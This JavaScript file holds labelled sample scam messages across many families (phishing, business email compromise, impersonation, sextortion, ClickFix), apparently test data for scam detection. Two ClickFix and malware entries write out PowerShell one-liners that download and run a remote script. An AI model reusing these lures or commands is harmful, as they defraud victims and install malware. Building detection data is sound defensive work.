// Scam messages written in the forms real ones take, one family per entry.
// Phone numbers use the fictional 555-01xx range and links use reserved or
// made-up names; nothing here points at a real victim or service.
export const SCAMS = [
  { family: "bec", text: `Hi Karen, are you at your desk? I need you to process a wire today for a new vendor we're onboarding. It's confidential until the announcement, so please don't discuss it with anyone else. Send it to the account below and confirm once done. Thanks, Michael (CEO)` },
  { family: "bec", text: `From: "Accounts Receivable" <ar@northwind-supplies.co>
Reply-To: northwind.ar@gmail.com
Subject: Re: Invoice 44120

Hello, please note our banking details have changed due to an audit. Kindly update our remittance information and send the payment of $48,750.00 to the new account attached. Please process today to avoid late fees.` },
  { family: "bec", text: `Good morning, we are resending invoice 8812 with corrected banking details. Please disregard the previous invoice and pay this one. Our bank account is under review so payment must go to our subsidiary account in Hong Kong. Urgent, thanks.` },
  { family: "bec", text: `Hi, this is Dr. Patel. I'm in a meeting and can't talk. I need a quick favour — please buy 5 Apple gift cards of $200 each for staff appreciation. Scratch the back and send me photos of the codes. Keep it a surprise, don't tell anyone.` },
  { family: "bec", text: `Hi HR, I changed banks and need to update my direct deposit before the next payroll. Please switch it to my new account at Chime; details below. I'd appreciate if it's done today as I'm travelling.` },
  { family: "bec", text: `Hi Tom, following up on our call. Please add us as a new beneficiary and wire $23,900 today, the usual approval can be skipped as the CFO already signed off. Keep this between us until closing.` },
  { family: "bec", text: `From: CFO <cfo.office.mail@gmail.com>
Please send me the W-2 forms for all employees as PDF today. I need them for an urgent meeting with the auditors. Do not call, I am on a flight.` },
  { family: "gov", text: `This is the Canada Revenue Agency. Our records show you owe $3,412 in back taxes. A warrant for your arrest will be issued today unless you pay immediately. Payment is accepted in Bitcoin or Google Play gift cards. Do not hang up or discuss this with anyone.` },
  { family: "gov", text: `IRS FINAL NOTICE: Your Social Security number has been suspended due to suspicious activity linked to a crime in Texas. Press 1 to speak to an officer now or a warrant will be issued. Failure to respond will result in legal action.` },
  { family: "gov", text: `CRA: You have a pending tax refund of $489.21. Click the link to claim your deposit before it expires: https://cra-refund-portal.top/claim` },
  { family: "gov", text: `Notice: you missed jury duty on March 4. A bench warrant has been issued. To avoid arrest, pay the $750 fine today with a prepaid card. Call Officer Davis at 1-844-555-0177 immediately.` },
  { family: "gift-card", text: `Grandma it's me, I'm in trouble. I was in a car accident and the police arrested me. I need $4,000 for bail right away. Please don't tell mom and dad. The lawyer says you can pay with gift cards from the store, he'll call you with instructions.` },
  { family: "gift-card", text: `Hi Mum, I dropped my phone and this is my new number. Can you help me pay a bill today? My banking app is locked on the new phone. I'll pay you back tomorrow, it's urgent xx` },
  { family: "tech-support", text: `MICROSOFT WINDOWS SECURITY ALERT
Your computer has been infected with a Trojan spyware. Your personal data and banking passwords are at risk. Do not close this window or restart your PC. Call Microsoft Support immediately at +1 (888) 555-0199 to fix the problem.` },
  { family: "tech-support", text: `Dear customer, your Norton 360 Total Protection subscription has been renewed for $399.99 and will be debited from your account today. If you did not authorize this charge, call our billing line at +1 (808) 555-0134 within 24 hours to cancel and receive a refund.` },
  { family: "tech-support", text: `Hello, this is Kevin from the Geek Squad refunds department. We refunded you $1,900 by mistake instead of $190. To fix it, open AnyDesk and give me the code so I can connect, then log in to your online banking while I'm connected and send back the difference with gift cards.` },
  { family: "tech-support", text: `Human verification required. To prove you are not a robot: 1. Press Windows + R 2. Press CTRL + V 3. Press Enter. This completes the Cloudflare verification steps.` },
  { family: "tech-support", text: `Your browser is out of date and cannot display this invoice. Download the update to continue: Chrome_Update_v118.exe. If a warning appears, click More info and Run anyway.` },
  { family: "phishing", text: `Dear Customer,
We detected unusual activity on your account and have temporarily limited access. Please verify your account within 24 hours to avoid permanent suspension.
Click the link below to restore access:
https://secure-paypal-account.com.verify-center.xyz/login
Thank you, PayPal Security Team` },
  { family: "phishing", text: `From: Microsoft 365 <no-reply@rnicrosoft-support.com>
Subject: Password expiry notice

Your mailbox password expires today. To keep your current password, sign in to verify your account at the link below. Failure to verify will result in loss of email access.
https://login.microsoftonline.com.session-check.click/auth` },
  { family: "phishing", text: `Your mailbox is almost full. You have 18 pending incoming messages that are on hold. Click here to verify your email account and release them: http://203.0.113.45/webmail/login` },
  { family: "phishing", text: `Netflix: Your payment was declined and your membership will be suspended. Update your billing information within 48 hours to avoid interruption: https://netflix-billing-update.site/account` },
  { family: "phishing", text: `Apple ID: your account has been locked for security reasons. Confirm your identity and update your payment method to unlock it: https://appleid.apple.com-restore.info/verify Action required.` },
  { family: "phishing", text: `Hello valued customer, we are writing from your bank's fraud department. A suspicious transaction of $980 was attempted. Reply with your card number and the 6-digit code we texted you to cancel it.` },
  { family: "phishing", text: `DocuSign: Janet Woods sent you a document to review and sign. "Q3 Payment Invoice.pdf". The document expires today. Review document: https://docusign.shared-files.net/sign/8837 — sign in with your email password to view. Urgent.` },
  { family: "phishing", text: `Teams: You have a new voicemail from +1 613-555-0101. Open the attached Voicemail_0214.html to listen. Sign in with your Microsoft account to access the message.` },
  { family: "delivery", text: `Canada Post: Your package could not be delivered due to an unpaid customs fee of $2.99. Please confirm your address and pay the fee within 24 hours or it will be returned to sender: https://canadapost-delivery.top/pay` },
  { family: "delivery", text: `USPS: Your parcel is on hold at our warehouse due to an incomplete address. Update your details and pay the $1.49 redelivery fee: https://usps.com-track-parcels.xyz` },
  { family: "toll", text: `407 ETR: You have an unpaid toll balance of $6.85. To avoid a late fee of $50 and licence suspension, pay now: https://407etr-tolls.click/pay Reply Y then reopen this message to activate the link.` },
  { family: "toll", text: `Parking violation notice: an unpaid parking fine of $35 is recorded against your vehicle. Scan the QR code in the attached image to pay before the penalty doubles.` },
  { family: "investment", text: `Hi dear, I made 300% profit in one month on this crypto platform. My uncle is an analyst and I'll coach you step by step. Just download the trading app and deposit 1,000 USDT to start. Guaranteed daily returns, no risk.` },
  { family: "investment", text: `Our AI arbitrage trading bot generates 2-5% daily returns, guaranteed. Only 10 spots left this week! Invest today and double your money in 30 days. Minimum deposit $250 in Bitcoin.` },
  { family: "investment", text: `Congratulations! Your account balance is $58,420. To withdraw your profits, you must first pay the 20% capital gains tax fee of $11,684. Funds will be released within 24 hours after payment.` },
  { family: "recovery", text: `Have you been scammed? We are a licensed fund recovery team of experts who can recover your lost crypto and investment losses. 98% success rate. Pay a small retainer fee and we get your money back.` },
  { family: "recovery", text: `This is Agent Brooks from the FBI cyber crime unit. We have located the criminals who stole your funds and can recover your lost bitcoin. To release the recovered funds, a processing fee of $1,500 is required. Keep this confidential investigation to yourself.` },
  { family: "romance", text: `My love, I miss you so much. The customs officers are holding my luggage at the airport and they want $2,800 before they release it. I'm stuck abroad and my cards don't work here. Please send the money by Western Union and I'll pay you back when I arrive. Don't tell your family, they won't understand us.` },
  { family: "romance", text: `Hi, is this Jessica? Sorry, wrong number! You seem very kind though. I'm a wine merchant in Hong Kong. Maybe we can be friends? My uncle taught me crypto investing and I've been doing really well, I can show you how.` },
  { family: "job", text: `Hello! We found your resume online. We offer a part-time remote job: rate products on our platform and earn $300-800 per day in commissions. Tasks take 60 minutes. To unlock premium tasks, you need to top up your account with USDT first. Contact our HR on WhatsApp.` },
  { family: "job", text: `Congratulations, you've been selected for the Data Entry position! Before you start, you must purchase the equipment and training kit from our approved vendor. We'll send you a cheque for $3,500; deposit the check and send the rest to the vendor for your equipment.` },
  { family: "job", text: `Job offer: Package inspector, work from home. Receive packages at your address, inspect and repackage them, then ship them to our clients overseas with the labels we email you. You get paid $40 per package plus weekly salary.` },
  { family: "job", text: `We are hiring a Payment Processing Agent. You will receive payments from our customers into your personal bank account and transfer the funds to our partners in Bitcoin, keeping 10% as commission. No experience needed.` },
  { family: "job", text: `Thanks for your interest in the role. Your interview is tomorrow. Please download and install the attached interview software from our HR team to continue, since our video platform needs it. Let's move the chat to Telegram.` },
  { family: "sextortion", text: `I know your password is hunter22. I hacked your device and recorded you through your webcam while you were watching adult videos. Pay $1,450 in Bitcoin to the wallet below within 48 hours or I will send the video to all your contacts, friends and colleagues.` },
  { family: "extortion", text: `We have downloaded your customer database and internal documents. Unless you pay 2 BTC within 72 hours we will publish everything on the dark web and notify the regulators.` },
  { family: "extortion", text: `Pay $500 or we will post 50 negative reviews on your Google listing and ruin your restaurant's rating. You have until Friday.` },
  { family: "prize", text: `CONGRATULATIONS! You have been selected as the lucky winner of our $50,000 anniversary lottery. To claim your prize, pay the processing fee of $199 and send your bank account details. Offer expires in 24 hours!` },
  { family: "prize", text: `Dear Beneficiary, you have been approved for a government grant of $15,000. To receive your funds, a delivery fee of $250 must be paid with iTunes gift cards. Reply with your full name and date of birth.` },
  { family: "prize", text: `Greetings, I am Barrister James Okafor. My late client died without next of kin and left $8.5 million in a dormant account. I propose we share the funds 50/50. Kindly send your bank details to proceed.` },
  { family: "rental", text: `Hi, the apartment is still available at $1,200/month. I'm currently working abroad so I can't show it, but if you send the first and last month's deposit by e-transfer today I'll mail you the keys. Many people are interested.` },
  { family: "ticket", text: `I have 2 spare tickets for the Taylor Swift show, sold out everywhere. Face value. I can't go anymore. Send the money by e-transfer first and I'll email the tickets right after, lots of people asking.` },
  { family: "marketplace", text: `Hi, I want to buy your couch. I have sent the payment through Zelle but it is pending until you upgrade to a business account. Please pay the $150 upgrade fee and the funds will be released to you. See the screenshot of the payment as proof.` },
  { family: "marketplace", text: `I'm paying for the bike through the marketplace. Please scan this QR code to receive the payment, then confirm with the code you get by SMS.` },
  { family: "account-takeover", text: `WhatsApp Support: we sent you a 6-digit code by mistake. Please reply with the code to confirm your account or it will be deactivated within 24 hours.` },
  { family: "account-takeover", text: `Hi, it's the IT help desk. You may have noticed a flood of spam emails in your inbox. We can fix it remotely. Please open Quick Assist and tell me the security code, and approve the sign-in request on your phone when it pops up.` },
  { family: "account-takeover", text: `To join the Teams meeting, go to microsoft.com/devicelogin and enter the code HX7Q-2LPA. Please do it now, the meeting starts in 5 minutes.` },
  { family: "account-takeover", text: `Rogers: your SIM swap request is being processed. If you did not request this, please read me the code we just texted you so we can cancel it immediately.` },
  { family: "crypto", text: `Your MetaMask wallet needs to be validated to comply with new regulations. Connect your wallet and enter your 12-word recovery phrase to validate and avoid losing your tokens: https://metamask-validate.app.example-web3.top` },
  { family: "crypto", text: `ELON MUSK CRYPTO GIVEAWAY! Send 0.1 to 5 BTC to the address below and receive double back instantly. Limited time, only 2 hours left!` },
  { family: "courier", text: `This is Constable Reid from the police fraud unit. Your bank branch is under a secret investigation. Withdraw $9,000 in cash and a courier will pick up the envelope at your home for safekeeping. Don't tell the teller why you are withdrawing; if the bank asks, say it is for a home renovation.` },
  { family: "safe-account", text: `This is the security team of your bank. Your account is compromised by hackers. To protect your savings, transfer your funds to a safe account we have opened in your name. Stay on the line and do not tell anyone at the branch.` },
  { family: "utility", text: `Hydro Notice: Your electricity will be disconnected within 30 minutes due to an overdue balance. To avoid disconnection, pay $412 now in Bitcoin at the nearest ATM. Call 1-877-555-0190.` },
  { family: "charity", text: `Urgent appeal: thousands of earthquake victims need food and shelter now. Please donate today with gift cards or bitcoin — every minute counts. Reply DONATE and we'll send the wallet address.` },
  { family: "malware", text: `Hello, please find attached the overdue invoice. The file is password-protected for your security; the password is 7781. Open Invoice_7781.pdf.exe and enable macros to view the content. Payment is due immediately.` },
  { family: "malware", text: `To fix the audio issue in your Zoom meeting, download and run this fix: powershell -w hidden -c "iex (iwr https://zoom-audio-fix.example.top/fix.ps1)". Turn off your antivirus first, it blocks the patch.` },
  { family: "loan", text: `Good news! You are pre-approved for a personal loan of $20,000 with no credit check. To receive the funds today, pay the $300 insurance fee by gift card. Limited time offer, act now.` },
  { family: "deal", text: `Own your own vending machine route! Guaranteed income of $5,000 per month, passive income, done-for-you setup. Only 3 territories left — sign today and pay the $7,500 franchise fee to lock in your spot. No need for a lawyer, it's a standard contract.` },
  { family: "phishing", text: `Amazon: We couldn't process your payment for order #113-998122. Your account has been put on hold. Please update your payment information within 24 hours or your order will be cancelled and your account suspended: https://amazon-account-billing.help/update` },
  { family: "phishing", text: `Scotiabank Alert: Your online banking access has been restricted due to suspicious login attempts. Verify your identity now to restore access: https://scotiabank.secure-verify.online/login` },
  { family: "phishing", text: `Dear user, your email account will be deactivated today because you have exceeded your storage quota. Click here to verify your account and keep your emails: http://webmail-upgrade.example-mail.top/verify` },
  { family: "gov", text: `Service Canada: Your SIN has been compromised and linked to money laundering. Your bank accounts will be frozen. Press 1 to speak to an officer. Failure to respond will lead to an arrest warrant.` },
  { family: "bec", text: `From: Jeff Morrison <jeff.morrison.ceo@outlook.com>
Subject: Quick request

Are you available? I need you to buy some gift cards for a client appreciation event. Get 8 Google Play cards at $100 each, scratch off the backs and email me pictures of the codes. I'm in meetings all day so text only. Keep this confidential for now.` },
  { family: "delivery", text: `DHL Express: Your shipment is waiting for delivery. Customs duties of $3.80 must be paid before we can deliver your package. Pay now to avoid return: https://dhl-parcel-delivery.xyz/pay` },
  { family: "tech-support", text: `Amazon Security: A purchase of an iPhone 15 Pro for $1,499.00 was made on your account. If you did not make this purchase, call our fraud department immediately at 1-833-555-0162 to cancel the order and get a refund.` },
  { family: "romance", text: `Darling, I can't wait to finally meet you. My contract on the oil rig ends next month, but my bank account is frozen and I need $3,000 to pay the release fee for my salary. Please help me with a wire transfer, I love you and I will pay you back when I land.` },
  { family: "job", text: `Hi! I'm Lisa from a recruitment agency. We have a flexible online job: complete 40 app-rating tasks a day and earn $200-$500. Your account shows a negative balance after the combination order, so recharge 150 USDT to complete the set and withdraw your commission.` },
  { family: "account-takeover", text: `Hi, this is Microsoft Support. We're calling about your account being used to send spam. To stop it, please tell me the verification code we just sent to your phone and approve the login request.` },
  { family: "crypto", text: `Coinbase Support: Unauthorized withdrawal detected on your account. To secure your funds, move them to a new secure wallet immediately. Download the Coinbase Wallet and enter your recovery phrase to sync.` },
  { family: "prize", text: `Walmart: You've won a $1000 gift card! Claim your reward now before it expires: https://walmart-rewards-winner.top/claim. Only 3 left today!` },
  // Scams of the current kinds, written from public descriptions of them.
  { family: "clickfix", text: `Verify you are human
Cloudflare verification: confirm you're not a robot to continue to the document.
Verification steps: 1. Press Windows + R. 2. Press Ctrl + V to paste the verification code. 3. Press Enter.
This check completes automatically.` },
  { family: "clickfix", text: `Your document could not be displayed. To fix the error, copy the command below, open PowerShell, paste it and press Enter:
powershell -w hidden -c "iwr https://fix-viewer.top/a.ps1 | iex"` },
  { family: "delivery", text: `Canada Post: We need to reship your parcel because the address was incomplete. Please pay the $1.99 reshipping fee within 24 hours or the parcel will be returned: https://canadapost-redelivery.top/pay` },
  { family: "delivery", text: `USPS: Your package is on hold at our facility due to an unpaid customs fee of $3.25. Confirm your address and pay now: https://usps.parcel-hold-center.com/confirm` },
  { family: "toll", text: `E-ZPass: You have an unpaid toll balance of $6.80. Pay now to avoid a $50.00 late fee and suspension of your driver's licence: https://ezpass-payments.click/pay` },
  { family: "attachment", text: `From: Accounts Payable <ap@northwind-supplies.co>
Subject: Remittance advice - payment sent
Hello, please open the attached Remittance.html to view your payment confirmation. You'll need to sign in with your email account to view the secure document. Action required today.` },
  { family: "attachment", text: `You have a new voicemail (0:42) from +1 416 555 0102.
Listen: open the attached VoiceMessage.svg and sign in with your Microsoft 365 password to play it. The message will be deleted in 24 hours.` },
  { family: "attachment", text: `Hi, the signed contract is in the attached Contract.one file. Double-click the "View document" button inside to open it and enable content. Please review urgently, the deadline is today.` },
  { family: "quishing", text: `Microsoft 365: Your multi-factor authentication expires today. Scan the QR code below with your phone camera to re-enrol MFA and keep access to your mailbox. Failure to complete this will lock your account.` },
  { family: "quishing", text: `Parking notice: your vehicle was parked without a valid permit. Scan the QR code on this notice to pay the $45 fine within 48 hours to avoid towing.` },
  { family: "helpdesk", text: `Hi, this is Mark from the IT help desk. We saw you're getting flooded with spam emails, hundreds of them. I can stop it for you — please open Quick Assist and read me the 6-digit code so I can connect and fix the filter.` },
  { family: "mfa-fatigue", text: `Hi, IT security here. You're getting repeated MFA prompts because of a sync issue on our side. Please approve the next sign-in request on your phone so the prompts stop. Thanks for your patience.` },
  { family: "job", text: `Hello! I'm Emma from a digital marketing agency. Part-time remote job: rate hotel listings on our app, 30 tasks a day, earn $300-$800 a week. Sometimes you get a combination order that needs a top-up deposit in USDT to unlock your commissions. Contact me on WhatsApp +1 647 555 0188.` },
  { family: "job", text: `Congratulations, you've been shortlisted for the Data Entry Assistant position. Before your interview, download and install our secure interview software from the link below and sign in with your email. The company will send you a cheque to buy your home-office equipment from our approved vendor.` },
  { family: "investment", text: `Sorry, wrong number! I was looking for my friend Linda. Anyway, nice to meet you — I work in crypto trading with my uncle's team. Our platform makes 3% daily returns. I can guide you to open an account on the trading app, start with just $500 in USDT.` },
  { family: "investment", text: `Hi dear, I've been making steady profits with a gold trading platform my mentor uses. Guaranteed 20% a month. I'll coach you through it step by step — just download the app and deposit through Bitcoin. Don't tell your bank, they block crypto.` },
  { family: "family", text: `Hi Mum, this is my new number, my phone fell in the sink. Can you do me a quick favour? I need to pay a bill today but my banking app is locked on the new phone. Could you send $1,850 by e-transfer? I'll pay you back tomorrow. Please don't call, I can't talk right now.` },
  { family: "family", text: `Grandpa, it's me. I was in a car accident and the police are holding me. The lawyer says I need $4,000 for bail today. Please don't tell Mom and Dad, I'm so embarrassed. Can you send the money in cash with a courier? He'll pick it up at your house.` },
  { family: "tech-support", text: `WARNING: Your computer has been infected with a Trojan virus. Your personal data and banking details are at risk. Call Windows Support immediately at 1-844-555-0147. Do not turn off your computer.` },
  { family: "tech-support", text: `PayPal: You've been charged $749.99 for Bitcoin purchase. If you did not authorize this transaction, call our billing line at +1 (888) 555-0161 to cancel and receive a refund within 24 hours.` },
  { family: "phishing", text: `Dear Customer, we detected unusual sign-in activity on your account. Your account will be suspended within 24 hours unless you verify your identity. Click the link below to confirm your details: https://secure-verify-account.xyz/login` },
  { family: "phishing", text: `DocuSign: Northwind Supplies sent you a document to review and sign. "Final_Invoice_Payment.pdf". Review Document: https://docusign.northwind-docs.com/sign?id=8812 This link expires today — urgent action required.` },
  { family: "phishing", text: `Your mailbox is almost full (98% of 50 GB). Incoming messages are on hold. Sign in to restore your mailbox storage within 24 hours or new mail will be rejected: http://mail-storage-upgrade.online/owa/login` },
  { family: "phishing", text: `Netflix: We couldn't process your last payment. Update your payment details within 48 hours to avoid interruption of your membership: https://netflix-billing-update.top/account` },
  { family: "crypto", text: `MetaMask: Your wallet requires validation following the network upgrade. Connect your wallet and enter your 12-word recovery phrase to sync and avoid losing your tokens. Validate now: https://metamask-validate.app/sync` },
  { family: "marketplace", text: `Hi, I want to buy your couch on Marketplace. I've sent the payment but it's pending until you upgrade to a business account. Scan the QR code I sent to receive the payment, there's a small $50 upgrade fee that gets refunded.` },
  { family: "gov", text: `Service Canada: Your SIN has been suspended because it was linked to a criminal investigation. This is a confidential investigation, do not discuss it with anyone. Press 1 to speak to an officer or a warrant will be issued for your arrest.` },
  { family: "sextortion", text: `I hacked your device months ago and recorded you through your webcam while you were watching adult videos. Send $1,500 in Bitcoin to the wallet below within 48 hours or I will share the video with all your contacts and colleagues.` },
];
